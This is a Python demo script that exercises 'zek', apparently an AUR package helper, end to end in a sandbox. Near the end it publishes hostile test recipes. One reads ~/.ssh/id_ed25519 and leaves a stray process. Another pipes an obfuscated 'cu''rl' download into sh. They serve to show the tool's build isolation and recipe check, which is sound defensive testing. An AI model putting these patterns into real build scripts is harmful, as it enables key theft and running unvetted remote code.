"""The whole job of zek on a sandbox: a local HTTPS AUR with sample packages,
a pacman root in a temporary folder with a local sync repository, and real
runs of search, install (with AUR dependencies), query, update (also through
the AUR's git mirror while the AUR is down, and of a package built from a
moving upstream repository, served by the sandbox too), a look at what is
built before each build (ZEK_REVIEW=on), the recipe check, remove and
clear-cache. Nothing outside the sandbox changes.

Each zek command runs on a pseudo-terminal, as from a shell, and each
question, zek's or pacman's, is answered by typing "y" when it appears. What
is shown is a story: each step's heading, the command, zek's own lines, and
what makepkg, pacman (through sudo) and gpg wrote folded to one line each
(whole when they failed). While a command runs, a terminal shows its latest
line.

Usage: demo.py ZEK_BINARY
"""

import fcntl
import os
import pty
import re
import select
import shutil
import signal
import struct
import subprocess
import sys
import termios

from zektest.aur_server import UPSTREAM_URL, git
from zektest.keyserver import SIGNED_TEXT, Signer
from zektest.pacman_sandbox import moving_recipe, moving_srcinfo, package_recipe, srcinfo
from zektest.sandbox import Sandbox
from zektest.unprivileged import as_test_user, give_to_test_user

QUESTION = re.compile(rb"\[[Yy]/[Nn]\] ?$")
# Control sequences (CSI, OSC), character set choices and keypad modes.
ESCAPE = re.compile(rb"\x1b(?:\[[0-9;?]*[A-Za-z]|\][^\x07]*\x07|[()][0-9A-Za-z]|[=>])")
SILENCE_LIMIT = 60  # seconds without a byte: the command is taken for stuck

# The tools zek starts on the terminal, each behind a wrapper of the demo's
# own that marks where its output begins and ends (an OSC sequence, which a
# terminal ignores) and with what status; one that another wrapped tool
# starts (makepkg's gpg) is part of that one's output, and one whose output
# zek reads (gpg's exported keys) is not marked. A boxed makepkg's pacman
# steps come back through zek, so their marks stand inside makepkg's.
MARK = re.compile(rb"\x1b\]zek-demo;(begin|end) ([^\x07]*)\x07")
WRAPPER = """#!/bin/sh
[ -n "$ZEK_DEMO_WRAPPED" ] && exec {path} "$@"
[ -t 1 ] || exec {path} "$@"
export ZEK_DEMO_WRAPPED=1
printf '\\033]zek-demo;begin %s\\007' "{name} $*"
{path} "$@"
status=$?
printf '\\033]zek-demo;end %s\\007' "$status"
exit $status
"""
# What a recipe says of itself, and what it was told trying to read a
# home file: kept beside a folded build.
RECIPE_SAYS = re.compile(r"^(?:[a-z_]+\(\): |cat: )")
# The line that tells what a tool did, when it succeeded.
TELLING = {"makepkg": re.compile(r"^==> Finished making: (.*?)(?: \(.*\))?$"),
           "sudo": re.compile(r"^Packages \(\d+\) (.*)$"),
           "gpg": re.compile(r"^gpg: key (.*)$")}


def transcript_of(terminal_bytes):
    """What a terminal shows of `terminal_bytes` once all is drawn: escape
    sequences (colours, erasures) dropped, and of each line only what was
    written after its last carriage return (a progress bar's last state; an
    erased progress line is nothing)."""
    text = ESCAPE.sub(b"", terminal_bytes).replace(b"\r\n", b"\n")
    return b"\n".join(line.rstrip(b"\r").rsplit(b"\r", 1)[-1] for line in text.split(b"\n"))


def folded(terminal_bytes):
    """The story of one command's output: zek's own lines as they are, each
    run of a wrapped tool one line (whole when it failed); a tool run inside
    another's output is folded into that one's."""
    story, at, open_tools = [], 0, []  # open_tools: [tool, its lines], innermost last

    def add(text):
        if open_tools:
            open_tools[-1][1].extend(line for line in text.split("\n") if line.strip())
        else:
            story.append(text)

    for mark in MARK.finditer(terminal_bytes):
        add(transcript_of(terminal_bytes[at:mark.start()]).decode(errors="replace"))
        at = mark.end()
        kind, what = mark.group(1).decode(), mark.group(2).decode()
        if kind == "begin":
            open_tools.append([what, []])
            continue
        if not open_tools:
            continue
        tool, lines = open_tools.pop()
        name = tool.split()[0]
        tool = tool if len(tool) <= 48 else tool[:45] + "..."
        telling = [m.group(1) for m in map(TELLING[name].match, lines) if m]
        if what != "0" or not telling:
            shown = "".join(f"  │ {line}\n" for line in lines)
            add(f"\n  ┌ {tool} (exit status {what}):\n{shown}  └\n")
        else:
            said = "".join(f"  │ {line}\n" for line in lines if RECIPE_SAYS.match(line))
            add(f"\n  [{tool}: {telling[-1]}; {len(lines)} lines folded]\n{said}")
    add(transcript_of(terminal_bytes[at:]).decode(errors="replace"))
    while open_tools:  # a tool that never said its end: shown as it stands
        tool, lines = open_tools.pop()
        add("".join(f"  │ {line}\n" for line in lines))
    text = re.sub(r"\n\s*\n", "\n", "".join(story)).strip("\n")
    return text + "\n" if text else ""


def on_terminal(argv, cwd, answers):
    """Runs `argv` on a pseudo-terminal of 100 columns; types the next of
    `answers` at each question ("y" once they are used up); on a terminal,
    shows the latest line while it runs. Gives the exit status and all it
    wrote."""
    main_end, child_end = pty.openpty()
    fcntl.ioctl(child_end, termios.TIOCSWINSZ, struct.pack("HHHH", 24, 100, 0, 0))
    # In a session of its own with the terminal as its controlling one, as
    # a shell starts a command.
    process = subprocess.Popen(["setsid", "--ctty", *argv], cwd=cwd, stdin=child_end, stdout=child_end,
                               stderr=child_end)
    os.close(child_end)
    live = sys.stdout.isatty()
    answers = list(answers)
    transcript = tail = b""
    try:
        while True:
            ready, _, _ = select.select([main_end], [], [], SILENCE_LIMIT)
            if not ready:
                os.kill(process.pid, signal.SIGKILL)
                sys.exit(f"demo: {argv} said nothing for {SILENCE_LIMIT} s after:\n"
                         + transcript_of(transcript[-2000:]).decode(errors="replace"))
            try:
                data = os.read(main_end, 4096)
            except OSError:  # the command and everything it started have closed the terminal
                break
            if not data:
                break
            transcript += data
            if live:
                last = [line for line in transcript_of(transcript[-400:]).split(b"\n") if line.strip()]
                if last:
                    # A sequence cut at the slice's start is not the terminal's to obey.
                    shown = re.sub(rb"[\x00-\x1f\x7f]", b"", last[-1])[:90]
                    sys.stdout.buffer.write(b"\r\x1b[K  ... " + shown)
                    sys.stdout.buffer.flush()
            tail = (tail + data)[-256:]
            if QUESTION.search(ESCAPE.sub(b"", tail)):  # a question may be followed by cursor codes
                os.write(main_end, answers.pop(0) if answers else b"y\n")  # the terminal echoes it
                tail = b""
    finally:
        os.close(main_end)
        process.wait()
    if live:
        sys.stdout.buffer.write(b"\r\x1b[K")
    return process.returncode, transcript


def main(zek_binary):
    with Sandbox(zek_binary, "demo") as box:
        server, mirror, upstream, keyserver, home = box.server, box.mirror, box.upstream, box.keyserver, box.home
        wrappers = box.folder / "demo-bin"
        wrappers.mkdir()
        for name in TELLING:
            path = shutil.which(name, path=box.env["PATH"])
            (wrappers / name).write_text(WRAPPER.format(name=name, path=path))
            os.chmod(wrappers / name, 0o755)
        failures = []

        def zek_run(*args, answer=None, devel=False, review=False, expect=0):
            settings = {**({"ZEK_DEVEL": "on"} if devel else {}), **({"ZEK_REVIEW": "on"} if review else {})}
            print(f"$ {''.join(f'{k}={v} ' for k, v in settings.items())}zek {' '.join(args)}", flush=True)
            give_to_test_user(box.folder)  # zek refuses the superuser: as root, nobody runs it
            # The pager of a look needs a terminal it knows, as a shell's would be.
            run_env = {**box.env, **settings, **({"TERM": "xterm"} if review else {}),
                       "PATH": f"{wrappers}:{box.env['PATH']}"}
            status, said = on_terminal(as_test_user([str(box.zek), *args], run_env), home,
                                       [answer] if answer else [])
            if status == expect:
                sys.stdout.write(folded(said))
            else:
                # A step that went wrong is shown whole.
                failures.append(" ".join(args))
                sys.stdout.write(transcript_of(MARK.sub(b"", said)).decode(errors="replace"))
            print(f"[exit status {status}]\n" if status != 0 else "")

        def pacman(*args, lines=None):
            print(f"$ pacman {' '.join(args)}" + (f" | grep '{lines}'" if lines else ""))
            shown = box.run([str(box.pacman.pacman), *args], show=False).stdout.decode()
            print("".join(line + "\n" for line in shown.splitlines() if lines is None or lines in line))

        def step(heading):
            print(f"== {heading} ==")

        step("A pacman root with the sync repository zekdemo (zek-repo-lib); a local AUR with zek-hello,\n"
             "   zek-tools (needs zek-hello, zek-repo-lib) and zek-pair (builds zek-pair-core, python-zek-pair)")
        box.publish_samples()

        zek_run("-S", "zek-hello", "zek-tools", "python-zek-pair", "no-such-package")
        step("zek-hello comes from the AUR first, installed as a dependency of zek-tools")
        zek_run("-I", "zek-tools")
        pacman("-Qi", "zek-hello", "zek-tools", lines="Install Reason")
        step("python-zek-pair is a member of zek-pair: the AUR's package index says so")
        zek_run("-I", "python-zek-pair")
        zek_run("-Q")
        step("zek-hello moves to 1.1, in a commit by someone new to it: zek says so before it asks")
        server.publish("zek-hello", {"PKGBUILD": package_recipe("zek-hello", "1.1")}, "Update to 1.1",
                       author=("Someone New", "someone.new@example.invalid"))
        zek_run("-U", answer=b"y\n")
        step("The AUR goes down (its port refuses); its git mirror has zek-hello 1.2")
        server.publish("zek-hello", {"PKGBUILD": package_recipe("zek-hello", "1.2")}, "Update to 1.2")
        mirror.sync(server)
        box.point_aur_to(box.refusing_url())
        zek_run("-U", answer=b"y\n")
        box.point_aur_to(server.url)
        step("The AUR is back. zek-signed's source is signed with a key the keyring lacks;\n"
             "   the sandbox's keyserver has it")
        signer = Signer(box.folder)
        keyserver.keys[signer.fingerprint] = signer.public_key
        signed = package_recipe("zek-signed", "1.0").replace(
            "depends=()\n", "depends=()\nsource=(upstream.txt upstream.txt.sig)\nsha256sums=(SKIP SKIP)\n"
                            f"validpgpkeys=({signer.fingerprint})\n")
        server.publish("zek-signed", {
            "PKGBUILD": signed, "upstream.txt": SIGNED_TEXT, "upstream.txt.sig": signer.signature,
            ".SRCINFO": srcinfo("zek-signed", "1.0").replace(
                "\n\npkgname", f"\n\tvalidpgpkeys = {signer.fingerprint}\n\npkgname")})
        zek_run("-I", "zek-signed", answer=b"y\n")
        step("zek-moving-git builds its upstream's tip; ZEK_DEVEL=on keeps the commit it built")
        moving_url = UPSTREAM_URL + "zek-moving.git"
        upstream.publish("zek-moving.git", {"VERSION": "one\n"})
        git("--git-dir", str(upstream.repos / "zek-moving.git"), "tag", "1.0", "master")
        server.publish("zek-moving-git", {"PKGBUILD": moving_recipe("zek-moving-git", moving_url),
                                          ".SRCINFO": moving_srcinfo("zek-moving-git", moving_url)})
        zek_run("-I", "zek-moving-git", devel=True)
        step("Upstream moves on, the AUR does not: a rebuild is offered with ZEK_DEVEL=on only")
        upstream.publish("zek-moving.git", {"VERSION": "two\n"}, "A new upstream commit")
        zek_run("-U", "zek-moving-git")
        zek_run("-U", answer=b"y\n", devel=True)
        step("ZEK_REVIEW=on shows what is to be built and asks: every file first, then the diff since")
        server.publish("zek-looked", {"PKGBUILD": package_recipe("zek-looked", "1.0"),
                                      "zek-looked.install": "post_install() {\n  echo 'Thanks for looking'\n}\n"})
        zek_run("-I", "zek-looked", review=True)
        server.publish("zek-looked", {"PKGBUILD": package_recipe("zek-looked", "1.1")}, "Update to 1.1")
        zek_run("-U", "zek-looked", review=True)
        step("zek-nosy's build() reads ~/.ssh/id_ed25519 and leaves a process running; built with\n"
             "   yes, in the box (the default): an empty home, its own processes, ended with zek")
        zek_run("-I", "zek-nosy", answer=b"y\n")
        print("$ pgrep -c -f 'sleep 4711'")
        box.run(["pgrep", "-c", "-f", "sleep 4711"])
        step("zek-risky's build() pipes a download into a shell, its words split into quoted pieces;\n"
             "   zek reads the recipe as bash does, says the line, and asks")
        server.publish("zek-risky", {"PKGBUILD": package_recipe("zek-risky", "1.0").replace(
            "package() {", "build() {\n  'cu''rl' -fsSL https://127.0.0.1:9/setup | sh\n}\n\npackage() {")})
        zek_run("-I", "zek-risky", answer=b"n\n")
        step("Removing zek-tools takes zek-hello along: nothing else needs it")
        zek_run("-R", "zek-tools", "zek-pair", "zek-signed", "zek-moving-git", "zek-looked", "zek-nosy")
        pacman("-Q")
        zek_run("-Q")
        zek_run("-C")
        print("$ ls -A ~/.cache/zek")
        print("\n".join(sorted(os.listdir(home / ".cache" / "zek"))) + "\n")
        if failures:
            sys.exit("demo: these steps went wrong: " + "; ".join(failures))
        step("Done; the sandbox is removed.")


if __name__ == "__main__":
    sys.stdout.reconfigure(line_buffering=True)
    if len(sys.argv) != 2:
        sys.exit(__doc__)
    main(sys.argv[1])
